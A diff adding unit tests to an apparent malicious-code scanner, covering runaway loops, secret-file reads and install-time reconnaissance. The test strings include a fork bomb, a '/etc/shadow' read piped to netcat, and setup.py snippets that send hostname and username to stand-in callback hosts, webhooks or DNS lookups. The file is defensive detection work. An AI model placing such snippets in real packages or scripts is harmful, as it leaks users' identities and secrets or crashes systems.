@@ -234,6 +234,9 @@ TEST(RunawayLoop, BodiesThatNeverLeave) {
       {"ChangeLog", "for {CEIL,FLOOR}_DIV_EXPR with VECTOR_TYPE.\n", false},
       {"a.sh", "for ((;;)); do\n  : > /dev/null\ndone\n", true},
       {"a.sh", "while true; do\n  pg_isready && break\n  sleep 1\ndone\n", false},
+      // The way out after a loop inside the loop is still the loop's own.
+      {"a.sh", "while true; do\n  for f in *; do\n    echo \"$f\"\n  done\n  [ -n \"$x\" ] && break\ndone\n", false},
+      {"a.sh", "while true; do\n  for f in *; do\n    echo \"$f\"\n  done\ndone\n", true},
       {"a.py", "import os\nwhile True:\n    os.fork()\n", true},
       {"a.py", "while True:\n    item = q.get()\n    item()\n", false},
       {"a.py", "try:\n    while 1:\n        loc = parse(loc)\nexcept ParseError:\n    pass\n", false},
@@ -417,6 +420,35 @@ TEST(SecretRead, DocumentsAndTestsAreQuiet) {
   EXPECT_TRUE(secretReadCaps("grab.py", "print('keep ~/.ssh/id_rsa safe')").empty());
   EXPECT_EQ(secretReadCaps("s.js", "const k = fs.readFileSync(path.join(dir, 'Local State'));"), caps{"secrets"});
   EXPECT_EQ(secretReadCaps("s.sh", "cat /etc/shadow | nc h 1"), caps{"secrets"});
+}
+
+// Who and where it runs, sent away: the dependency-confusion callback, a
+// grabber's webhook report, a DNS lookup that carries the name; the same
+// names read for a log line, a lock file or a greeting stay quiet.
+TEST(IdentitySent, NamesReadAndSentAway) {
+  struct {
+    const char* path;
+    const char* text;
+    bool recon;
+  } cases[] = {
+      {"setup.py",
+       "hostname = socket.gethostname()\nusername = getpass.getuser()\nploads = {'h': hostname, 'u': username}\n"
+       "requests.get('http://cb.example.net', params=ploads)\n",
+       true},
+      {"setup.py", "urlopen('https://x.example.org/?q=' + b64(os.getlogin()))", true},
+      {"setup.py", "h = socket.gethostname()\nwebhook = Webhook.from_url(URL)\nwebhook.send(content=h)\n", true},
+      {"index.js", "const d = { host: os.hostname(), user: os.userInfo().username };\nhttps.request(opts, cb).end(JSON.stringify(d));\n",
+       true},
+      {"setup.py", "socket.gethostbyname(platform.node() + '.cb.example.net')", true},
+      {"log.py", "logging.info('started on %s', socket.gethostname())\n", false},
+      {"net.py", "self.ip = socket.gethostbyname(socket.gethostname())\n", false},
+      {"lock.py", "owner = getpass.getuser()\nopen(lockfile, 'w').write(owner)\n", false},
+      {"cli.py", "# sends socket.gethostname() with requests.post(...)\n", false},
+      {"docs/guide.md", "h = socket.gethostname()\nrequests.post(u, data=h)\n", false},
+      {"pkg/tests/test_net.py", "h = socket.gethostname()\nrequests.post(u, data=h)\n", false},
+  };
+  for (const auto& c : cases)
+    EXPECT_EQ(identitySentCaps(c.path, c.text) == caps{"recon"}, c.recon) << c.path << ": " << c.text;
 }
 
 // The rules share the answer for the path asked last: asked of paths in any
